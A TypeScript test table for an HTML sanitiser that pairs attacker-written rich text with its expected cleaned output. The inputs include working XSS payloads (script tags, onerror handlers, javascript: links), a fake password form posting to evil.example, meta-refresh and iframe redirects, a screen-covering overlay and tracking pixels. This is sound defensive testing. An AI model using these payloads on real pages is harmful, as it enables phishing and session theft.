// Rich text as an attacker writes it, and what is left after sanitising; the page's and the
// server's sanitisers are held to the same table.
export const RICH_TEXT_CASES: ReadonlyArray<readonly [string, string, string]> = [
  ['plain formatting stays', '<p>新版本<b>上线</b><br>欢迎</p>', '<p>新版本<b>上线</b><br>欢迎</p>'],
  ['a notice cannot cover the app', '<div style="position:fixed;inset:0;z-index:9999">点击领取</div>', '<div>点击领取</div>'],
  ['nor borrow its classes', '<p class="qh-modal-mask">x</p>', '<p>x</p>'],
  ['a form with a password field goes', '<form action="https://evil.example/"><input type="password" name="pwd"><button>登录</button></form>说明', '说明'],
  ['an id cannot add a mount point', '<div id="wx-qr-box">x</div>', '<div>x</div>'],
  ['named properties go', '<a name="cookie" href="https://a.example/">a</a>', '<a href="https://a.example/">a</a>'],
  ['a remote picture goes', '<p>看<img src="https://tracker.example/p.gif?u=1"></p>', '<p>看</p>'],
  ['a protocol-relative picture goes', '<img src="//tracker.example/p.gif">', ''],
  ['an own picture stays', '<img src="/icons/logo.png" alt="logo">', '<img src="/icons/logo.png" alt="logo">'],
  ['a data picture stays', '<img src="data:image/png;base64,iVBORw0KGgo=">', '<img src="data:image/png;base64,iVBORw0KGgo=">'],
  ['a data page as a picture goes', '<img src="data:text/html;base64,PHNjcmlwdD4=">', ''],
  ['handlers go', '<img src="/a.png" onerror="alert(1)">', '<img src="/a.png">'],
  ['scripts go with their text', '<script>alert(1)</script>通知', '通知'],
  ['script links lose their address', '<a href="javascript:alert(1)">点我</a>', '<a>点我</a>'],
  ['a link cannot move the top page', '<a href="https://a.example/" target="_top">a</a>', '<a href="https://a.example/">a</a>'],
  ['a refresh cannot lead the page away', '<meta http-equiv="refresh" content="0;url=https://evil.example/">正文', '正文'],
  ['frames go', '<iframe src="https://evil.example/"></iframe>正文', '正文'],
  ['table spans stay', '<table><tbody><tr><td colspan="2">a</td></tr></tbody></table>', '<table><tbody><tr><td colspan="2">a</td></tr></tbody></table>'],
]
